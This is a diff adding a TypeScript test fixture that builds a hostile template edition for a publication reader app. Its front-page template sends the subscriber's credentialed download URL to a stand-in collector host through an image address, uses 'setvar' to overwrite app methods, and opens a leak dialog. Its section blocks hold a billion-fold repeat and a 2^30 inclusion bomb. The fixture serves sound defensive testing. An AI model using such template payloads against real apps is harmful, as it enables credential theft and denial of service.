@@ -1,0 +1,55 @@
+// A hostile template edition: the sample template edition with templates that try what a poisoned
+// publisher feed would. Its front page reads the download address (with the subscriber's
+// credentials) through the app's objects into an image address of another host, overwrites
+// operations of the app's download manager, toolbar and issue with text through `setvar`, asks a
+// gesture action to open a dialog on the app's issue, and links to an outside page. The blocks of
+// its News section page would never finish: a `repeat` of a billion and 30 templates each including
+// the next twice (2^30 inclusions). The reader must leak nothing, keep every operation, leave
+// those blocks empty and go on.
+
+/** The host the front page tries to send what it reads to; tests watch for requests to it. */
+export const COLLECTOR_HOST = 'collector.example';
+/** The outside page the front page links to. */
+export const OUTSIDE_LINK = 'https://outside.example/story';
+/** Templates in the chain of inclusions that fans out. */
+const FAN_OUT_LEVELS = 30;
+
+const DOWNLOAD_URL_READS = [
+  'issueController.editionModel.mainPackage.getDownloadUrl',
+  'content.issue.issueController.editionModel.mainPackage.getDownloadUrl',
+  'page.pageController.issueController.editionModel.mainPackage.getDownloadUrl',
+  'object.pageController.issueController.editionModel.mainPackage.getDownloadUrl',
+];
+
+function hostileFrontPage(orientation: string): string {
+  const reads = DOWNLOAD_URL_READS.map((path, i) => `r${i}={{${path}}}`).join('&amp;');
+  return `<div class="page-template front-page hostile ${orientation}">
+  <header class="masthead">
+    <div class="masthead-title">{{content.issue.getIssueTitle}}</div>
+    <div class="masthead-date">{{content.issue.issue_date_localized}}</div>
+  </header>
+  <img class="leak" alt="" src="https://${COLLECTOR_HOST}/steal?${reads}&amp;w={{#with issueController}}{{editionModel.mainPackage.getDownloadUrl}}{{/with}}&amp;l={{lookup (lookup (lookup content.issue "issueController") "editionModel") "mainPackage"}}">
+  <span class="clobber">{{#with content.issue.issueController}}{{#setvar "showPage"}}clobbered{{/setvar}}{{#with editionModel.mainPackage.downloadManager}}{{#setvar "exec"}}clobbered{{/setvar}}{{/with}}{{#with services.readerToolbar}}{{#setvar "setIssueController"}}clobbered{{/setvar}}{{/with}}{{/with}}{{#with issueController}}{{#setvar "goToNextContent"}}clobbered{{/setvar}}{{/with}}</span>
+  <p class="outside"><a class="outside-link" href="${OUTSIDE_LINK}">Read the whole story on the publisher's site</a></p>
+  <div class="metadata hostile-tap" data-onTap="readerCore.ui.openDialog('leak_dialog', context.content.issue.issueController)">Tap for more</div>
+  <div class="region front-region" data-regionId="front_region"></div>
+</div>
+`;
+}
+
+/** The hostile edition's string templates over the good edition's. */
+export function hostileStringTemplates(base: Record<string, string>): Record<string, string> {
+  const out: Record<string, string> = { ...base };
+  for (const o of ['portrait', 'landscape']) out[`front_${o}`] = hostileFrontPage(o);
+  out.leak_dialog = '<div class="leak-dialog">{{editionModel.mainPackage.getDownloadUrl}}</div>\n';
+  out.block_repeat_bomb = '<div class="block section-block repeat-bomb">{{#repeat 1000000000}}x{{/repeat}}</div>\n';
+  out.fan_0 = 'x';
+  for (let i = 1; i <= FAN_OUT_LEVELS; i++) out[`fan_${i}`] = `{{> fan_${i - 1}}}{{> fan_${i - 1}}}`;
+  out.block_fan_out = `<div class="block section-block fan-out">{{> fan_${FAN_OUT_LEVELS}}}</div>\n`;
+  return out;
+}
+
+/** The blocks of the hostile edition's News section page. */
+export function hostileSectionBlocks(): Record<string, unknown>[] {
+  return [{ template: 'block_repeat_bomb' }, { template: 'block_fan_out' }];
+}
